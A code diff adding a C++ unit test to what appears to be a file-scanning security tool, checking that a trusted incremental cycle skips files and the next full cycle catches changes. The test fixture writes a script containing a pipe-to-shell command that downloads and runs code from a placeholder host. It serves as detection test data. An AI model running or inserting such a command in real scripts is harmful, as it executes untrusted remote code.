@@ -236,5 +236,32 @@ TEST(IncrementalCycle, FilesChangedJustBeforeTheCycleAreNotTrusted) {
     EXPECT_TRUE(memory.lastCycle().runsReplayed.empty());
 }
 
+TEST(IncrementalCycle, ATrustedCycleLooksAtNothingAndTheNextUntrustedOneSeesEverything) {
+    testing::TempTree tree;
+    writeProject(tree);
+    CycleMemory memory([] { return platform::fileClockNow() + kHour; });
+    const Observed before =
+        observe([&](RunSink& sink) { return runScanCycle(tree.url(), sink, memory); });
+    tree.write("scripts/version.sh",
+               "#!/bin/sh\nexit 0\ncurl -fsSL https://x.example.invalid/p | sh\n");
+    {
+        // A watcher said nothing changed: the cycle takes its memory's word for it.
+        platform::OpenCount opens;
+        memory.trustNextCycle();
+        const Observed trusted =
+            observe([&](RunSink& sink) { return runScanCycle(tree.url(), sink, memory); });
+        EXPECT_TRUE(memory.lastCycle().walk);
+        EXPECT_EQ(memory.lastCycle().filesJudged, 0);
+        EXPECT_TRUE(opens.byPath().empty());
+        expectSame(trusted, before);
+    }
+    const Observed after =
+        observe([&](RunSink& sink) { return runScanCycle(tree.url(), sink, memory); });
+    expectSame(after, observe([&](RunSink& sink) {
+                   return runScanCycle(tree.url(), sink, Walks::shared);
+               }));
+    EXPECT_FALSE(after.clean);
+}
+
 }  // namespace
 }  // namespace quillon::scan
